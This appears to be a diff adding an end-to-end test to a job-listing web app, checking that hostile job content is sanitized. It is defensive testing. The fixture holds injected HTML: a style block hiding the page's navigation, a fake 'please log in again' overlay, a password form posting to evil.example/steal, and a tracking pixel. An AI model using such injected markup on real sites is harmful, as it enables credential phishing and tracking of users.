@@ -222,6 +222,37 @@ test('the job content is shown as written but runs nothing', async ({ page, api 
   await expect(page.locator('.job-detail-content img')).not.toHaveAttribute('onerror')
 })
 
+test('a hostile job content stays inside its box: no page style, no form, no outside picture', async ({
+  page,
+  api,
+}) => {
+  api.script('GET', DETAIL, {
+    envelope: {
+      code: 200,
+      msg: '',
+      data: {
+        ...marketJob(7),
+        job_content:
+          '<style>.van-nav-bar,.job-detail,nav{display:none!important}</style>' +
+          '<div style="position:fixed;inset:0;z-index:9999;background:#fff">账号异常，请重新登录</div>' +
+          '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>' +
+          '<p>包吃住<img src="https://track.example/pixel.gif"></p>' +
+          '<a href="https://www.quenzo.example/rules">规则</a>',
+      },
+    },
+  })
+  await openDetail(page, `id=${marketJob(7).id}`)
+  const content = page.locator('.job-detail-content')
+  await expect(content).toContainText('包吃住')
+  await expect(page.locator('.van-nav-bar').first()).toBeVisible()
+  await expect(footer(page)).toBeVisible()
+  await expect(content.locator('style, form, input, button, img')).toHaveCount(0)
+  await expect(page.getByPlaceholder('请输入支付密码').or(page.locator('input[type="password"]'))).toHaveCount(0)
+  await expect(content.getByText('账号异常，请重新登录')).not.toHaveAttribute('style')
+  await expect(content.getByRole('link', { name: '规则' })).toHaveAttribute('target', '_blank')
+  expect(api.blocked().filter((address) => address.includes('track.example'))).toEqual([])
+})
+
 test("the demo employer sees its own job's remarks, and the fee rows come with com_type 1", async ({
   page,
   standin,
